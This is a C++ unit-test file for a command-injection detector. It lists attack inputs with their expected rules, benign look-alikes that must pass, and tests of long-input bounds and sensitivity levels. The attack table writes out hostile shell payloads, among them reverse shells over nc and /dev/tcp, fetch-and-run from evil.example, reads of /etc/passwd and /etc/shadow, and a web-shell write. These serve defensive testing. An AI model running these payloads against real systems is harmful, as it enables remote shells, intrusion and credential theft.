// Command injection detector: a table of attacks (with the rule and, where
// it shows the reading is right, the fragment) and a table of benign
// look-alikes that must pass, plus the bounds on long inputs.
#include <gtest/gtest.h>

#include <cstdio>
#include <iterator>
#include <string>

#include "filter/detect/cmdi.h"

namespace nb::detect {
namespace {

struct Attack {
  const char* input;
  const char* rule;
  const char* fragment;  // expected matched fragment, or nullptr for any
};

const Attack kAttacks[] = {
    // Separators, then a command with its arguments.
    {"127.0.0.1; id", "separator-command", "; id"},
    {"1;cat /etc/passwd", "separator-command", ";cat"},
    {"x|whoami", "separator-command", "|whoami"},
    {"a && ls -la", "separator-command", "&& ls"},
    {"a || uname -a", "separator-command", "|| uname"},
    {"8.8.8.8\nnc -e /bin/sh 10.0.0.1 4444", "separator-command", nullptr},
    {"x;sleep 5;", "separator-command", ";sleep"},
    {"| ping -n 21 127.0.0.1", "separator-command", nullptr},
    {"& dir c:\\", "separator-command", "& dir"},
    {"| type c:\\boot.ini", "separator-command", nullptr},
    {"&& c:\\windows\\system32\\cmd.exe /c whoami", "separator-command", nullptr},
    {"x; /bin/cat /etc/shadow", "separator-command", nullptr},
    {"x;(id)", "separator-command", nullptr},
    // Substitution.
    {"$(id)", "substitution", "$(id"},
    {"`uname -a`", "substitution", "`uname"},
    {"```id```", "substitution", nullptr},
    {"```\n```sh\n;cat /etc/passwd", "separator-command", ";cat"},
    {"name=$(curl http://evil.example/x|sh)", "substitution", nullptr},
    {"<(wget -q -O- http://evil.example)", "substitution", nullptr},
    // Words spelled so that only a shell reads them.
    {"c'a't /etc/passwd", "split-word", "c'a't"},
    {";c\\at /etc/hosts", "split-word", ";c\\at"},
    {";w$@hoami", "split-word", nullptr},
    {"|who\"\"ami", "split-word", nullptr},
    {"&c^m^d /c dir", "split-word", nullptr},
    {"x;cat${IFS}/etc/passwd", "separator-command", nullptr},
    {"abc$IFS$9def", "ifs", "$IFS$9"},
    {"name${IFS}x", "ifs", "${IFS}"},
    {"{cat,/etc/passwd}", "brace-expansion", "{cat"},
    {";/?\?\?/c?t /?\?\?/p?\?s?\?", "glob-path", nullptr},
    {";/bin/c*t /etc/passwd", "glob-path", nullptr},
    // The whole value as a command.
    {"wget http://evil.example/x.sh -O /tmp/x", "leading-command", "wget"},
    {"cat /etc/passwd", "leading-command", "cat"},
    {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "leading-command", nullptr},
    // Redirections and sockets.
    {"x; echo hi > /var/www/html/s.php", "redirect", "> /var/www/html/s.php"},
    {"hello >> ~/.ssh/authorized_keys", "redirect", nullptr},
    {"x /dev/tcp/10.0.0.1/4444", "dev-tcp", "/dev/tcp/"},
    {"0<&196;exec 196<>/dev/tcp/10.0.0.1/4444", "redirect", nullptr},
    // cmd.exe control flow.
    {"& FOR /F \"tokens=1\" %A IN ('whoami') DO @echo %A", "batch-control", nullptr},
    {"for %%f in (*.txt) do type %%f", "batch-control", nullptr},
    {"if \"%1\"==\"\" goto ERROR", "batch-control", nullptr},
    {"IF NOT DEFINED BAR (", "batch-control", nullptr},
    {"if exist c:\\boot.ini goto found", "batch-control", nullptr},
    {"for %variable in (set) do command", "batch-control", nullptr},
    {"for /r c:\\ %file in (*.log) do del %file", "batch-control", nullptr},
    {"IF    (2 GEQ 15)   echo \"bigger\"", "batch-control", nullptr},
    {"IF ERRORLEVEL 3 IF NOT ERRORLEVEL 4 echo three", "batch-control", nullptr},
    // Option lists unquoted or with escaped quotes, a loop variable lost
    // before DO, IF /I with any command, delayed expansion, '@' before a
    // command, a parenthesised operand holding a variable.
    {"FOR /F \"tokens=2 delims=;\" %% IN (C:\\logs\\a.txt) DO ECHO %%", "batch-control", nullptr},
    {"| for /f \\\"delims=\\\" %x in ('cmd /c ver') do @echo %x", "batch-control", nullptr},
    {"for /f delims= %x in ('dir /b') do echo %x", "batch-control", nullptr},
    {"if /i abc==ABC calc", "batch-control", nullptr},
    {"if/i not \"x\"==\"y\"  notepad", "batch-control", nullptr},
    {"IF NOT blue===blue echo hi", "batch-control", nullptr},
    {"if \"!NAME!\" == \"x\" @echo done", "batch-control", nullptr},
    {"if (%2)==(Y) cd C:\\Temp", "batch-control", nullptr},
};

const char* const kBenign[] = {
    "The cat sat on the mat",
    "cat",
    "ls",
    "whoami",
    "I have a dog; cat lovers welcome",
    "Tom & Jerry; Cat people",
    "rock & roll",
    "Fish & chips &amp; peas",
    "salt & pepper | sort of",
    "Price: $5, or $10 with shipping",
    "john@example.com",
    "O'Brien & Sons",
    "He said 'cat' twice",
    "a -> b => c <= d",
    "x > 5 and y < 3",
    "I'm tired; sleep now",
    "Meet at 5; more later",
    "Dear Anna,\nThe report is attached.\nCat",
    "C:\\Users\\Anna\\report.docx",
    "https://example.org/?q=cat&sort=asc",
    "if you want, for you in (brackets)",
    "if not defined yet, ask",
    "for a while in (the) park",
    "for %age in (cohorts) see table 2",
    "if (x == y) we stop",
    "if (2 GEQ 15) then what",
    "if a==b then swap them",
    "if x == y: print(x)",
    "for each item in (the list) do nothing",
    "if /i is the flag, what is /r?",
    "Wow!!! if a!=b, we stop!",
    "<b>bold</b> text",
    "$(document).ready",
    "markdown `code` here",
    "```python\ndef add(a, b):\n    return a + b\n```\n\n- done",
    "intro\n  ```sh\nmake all\n```",
    "## Tip\n\n```bash\nls -la | grep '.log' | wc -l\n```\n\n- item `one`",
    "cat /dev/null meaning",
    "{name, value}",
    "",
};

TEST(DetectCmdi, CatchesEachAttack) {
  int caught = 0;
  for (const Attack& a : kAttacks) {
    SCOPED_TRACE(a.input);
    const std::string input(a.input);
    const CmdiResult r = DetectCmdi(input);
    EXPECT_TRUE(r.detected);
    if (!r.detected) continue;
    ++caught;
    EXPECT_EQ(r.rule, a.rule);
    if (a.fragment != nullptr) {
      EXPECT_EQ(input.substr(r.offset, r.length), a.fragment);
    }
    EXPECT_LE(static_cast<size_t>(r.offset) + r.length, input.size());
    EXPECT_FALSE(r.why.empty());
  }
  std::printf("cmdi attacks caught: %d of %zu\n", caught, std::size(kAttacks));
}

TEST(DetectCmdi, PassesBenignLookAlikes) {
  int flagged = 0;
  for (const char* text : kBenign) {
    const CmdiResult r = DetectCmdi(text);
    EXPECT_FALSE(r.detected) << text << ": " << r.rule;
    flagged += r.detected ? 1 : 0;
  }
  std::printf("cmdi benign flagged: %d of %zu\n", flagged, std::size(kBenign));
}

// Separators, quotes and long words in bulk are read in one pass and the
// attack after them is still found at its place.
TEST(DetectCmdi, LongInputsStayBounded) {
  std::string many;
  for (int i = 0; i < 5000; ++i) many += "salt & pepper; 'x' | ";
  EXPECT_FALSE(DetectCmdi(many).detected);
  const CmdiResult far = DetectCmdi(many + ";id");
  ASSERT_TRUE(far.detected);
  EXPECT_EQ(far.offset, many.size());
  EXPECT_FALSE(DetectCmdi(std::string(100000, ';')).detected);
  EXPECT_FALSE(DetectCmdi(";" + std::string(100000, 'a')).detected);
  EXPECT_FALSE(DetectCmdi(std::string(100000, '\'')).detected);
  EXPECT_FALSE(DetectCmdi("for " + std::string(100000, '/')).detected);
}

// What each sensitivity adds: the lowest level that flags the input (4:
// none does); every level above it flags it too.
struct Leveled {
  std::string_view input;
  int first;
};

TEST(DetectCmdi, SensitivityLevels) {
  const Leveled cases[] = {
      {";cat /etc/passwd", 1},  {"$(id)", 1},           {"c'a't /etc/hosts", 1},
      {"cat /etc/shadow", 2},   {"wget http://x/y", 2}, {"whoami", 3},
      {"ifconfig", 3},          {"cat", 4},             {"sleep", 4},
      {"see\n```sh\nid; ls -la /etc\n```", 3},
      {"Whoami", 4},
      {"IF EXIST filename CMD", 1},
      {"if (1) equ (1) echo hey", 1},
      {"FOR /R C:\\temp\\ %%G IN (*.bak) do echo %%G", 1},
      {"if not defined yet, echo me later", 4},            {"whoami is here", 4},  {"plain words", 4},
  };
  for (const Leveled& c : cases) {
    for (int level = 1; level <= 3; ++level) {
      EXPECT_EQ(DetectCmdi(c.input, level).detected, level >= c.first) << c.input << " at level " << level;
    }
  }
}

}  // namespace
}  // namespace nb::detect
